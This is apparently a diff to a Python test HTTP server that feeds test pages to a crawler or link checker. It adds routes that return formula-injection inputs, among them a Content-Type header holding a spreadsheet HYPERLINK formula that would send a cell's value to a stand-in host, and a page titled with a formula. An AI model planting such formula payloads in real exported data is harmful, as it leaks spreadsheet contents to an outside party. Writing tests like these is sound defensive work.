@@ -83,7 +83,7 @@ class Handler(http.server.BaseHTTPRequestHandler):
                     "/error", "/forbidden/x", "/forbidden/but-this", "/forbidden/but-this?no", "/key.secret",
                     "/cal/2024-01-01", "/session", "/trailers", "/huge-header", "/ports", "/based",
                     "/to-other-port", "/gz-page", "/gz-bin", "/titled", "/long-title", "/long-base",
-                    "/l/" + "z" * 1900 + "/", "/long-type")))
+                    "/l/" + "z" * 1900 + "/", "/long-type", "/formula-type", "/formula-title")))
             elif p == "/loop/a":
                 self.send(302, b"", None, [("Location", "/loop/b")])
             elif p == "/loop/b":
@@ -163,6 +163,11 @@ class Handler(http.server.BaseHTTPRequestHandler):
                 # 30 000 short links on a URL of 1 900 bytes: 58 MB of URLs
                 # (nofollow, so that the page bound is not spent on them).
                 self.page("".join("<a rel=nofollow href=a%d>a</a>" % k for k in range(30000)))
+            elif p == "/formula-type":
+                # A spreadsheet would make a live link of this cell.
+                self.send(200, b"<html></html>", '=HYPERLINK("http://x.invalid/?"&A1,"click")')
+            elif p == "/formula-title":
+                self.page("<title>=1+2</title>")
             elif p == "/long-type":
                 self.send(200, b"<html></html>", "text/html; x=" + "t" * 50000)
             elif p.startswith("/wide/"):
